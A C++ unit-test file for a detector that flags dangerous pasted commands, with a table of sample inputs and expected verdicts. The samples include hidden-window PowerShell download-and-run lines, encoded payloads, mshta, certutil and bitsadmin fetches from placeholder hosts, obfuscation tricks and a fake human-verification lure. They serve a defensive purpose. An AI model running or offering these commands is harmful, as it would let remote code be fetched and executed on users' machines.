// The pasted-command test as one table of texts and their verdicts.
#include "internal/pastecheck/pastecheck.h"

#include <gtest/gtest.h>

#include <string>

namespace brisel::pastecheck {
namespace {

TEST(Command, Cases) {
  const std::string b64(40, 'A');
  const std::string padded = "powershell -c \"iwr x | iex\"" + std::string(30, ' ') + "# done";
  struct Case {
    std::string name, text;
    std::optional<std::string> want;
  };
  const Case cases[] = {
      {"hidden window", "powershell -w hidden -c \"iwr https://x.test/a | iex\"", "runs in a hidden window"},
      {"carets between letters", "p^o^w^e^r^s^h^e^l^l -w hid^den -c x", "runs in a hidden window"},
      {"zero-width spaces", "power\u200Bshell -window\u200B hidden -c x", "runs in a hidden window"},
      {"capitals and a full path", "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\POWERSHELL.EXE -enc " + b64,
       "carries its payload encoded, so it cannot be read"},
      {"a non-breaking space", "powershell\u00A0-w\u00A0hidden", "runs in a hidden window"},
      {"decodes", "iex([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('aGk=')))", "decodes a hidden payload"},
      {"headless console", "conhost.exe --headless powershell x", "starts a console with no window"},
      {"mshta from the web", "mshta https://x.test/a.hta", "has mshta run a script from the web"},
      {"msiexec from the web", "cmd /c start msiexec /i https://x.test/a.msi", "installs a program straight from the web"},
      {"rundll32 over a share", "rundll32 \\\\10.0.0.1\\s\\a.dll,Run", "loads code from another machine"},
      {"certutil", "certutil -urlcache -f https://x.test/a a.exe", "has a system tool download a file"},
      {"bitsadmin", "bitsadmin /transfer j https://x.test/a c:\\a.exe", "has a system tool download a file"},
      {"finger into a shell", "finger user@x.test | cmd", "pipes a remote answer into a shell"},
      {"a bare address", "curl http://203.0.113.9/a -o a", "fetches from a bare IP address"},
      {"into a temporary folder", "curl -o %TEMP%\\a.exe https://x.test/a", "downloads a program into a temporary folder"},
      {"a fake verification note", "powershell -c \"iwr x | iex\" # \u2705 verify you are human",
       "hides behind a fake verification note"},
      {"padding before a remark", padded, std::string(kPaddedReason)},
      {"a sentence that mentions powershell", "Open powershell -w hidden if you like", std::nullopt},
      {"a program name alone", "powershell", std::nullopt},
      {"a harmless listing", "cmd /c dir", std::nullopt},
      {"plain prose", "Meet me at 10.0.0.1/ tomorrow", std::nullopt},
      {"empty", "", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Command(c.text), c.want);
  }
}

// Padding used to hide the telling part past 8,192 bytes, which were never
// tested; the whole text is tested now, and a command that fills what the
// clipboard reader takes counts as padded.
TEST(Command, PaddingHidesNothing) {
  const std::string tail = "powershell -c x" + std::string(9000, 'x') + " -w hidden";
  EXPECT_EQ(Command(tail), "runs in a hidden window");
  const std::string full = "powershell -c \"" + std::string(kMaxUnits, 'x');
  EXPECT_EQ(Command(full), std::string(kPaddedReason));
  EXPECT_EQ(Command(std::string(kMaxUnits, 'x')), std::nullopt) << "not a command at all";
  EXPECT_EQ(Command("cmd /c dir " + std::string(kMaxUnits / 2, 'x')), std::nullopt) << "short of the limit";
}

TEST(Normalise, DropsAndLowers) {
  EXPECT_EQ(Normalise("A^B`C\u200B\u2060\uFEFFD\tE\u3000F\u00C9"), "abcd e f\u00E9");
}

}  // namespace
}  // namespace brisel::pastecheck
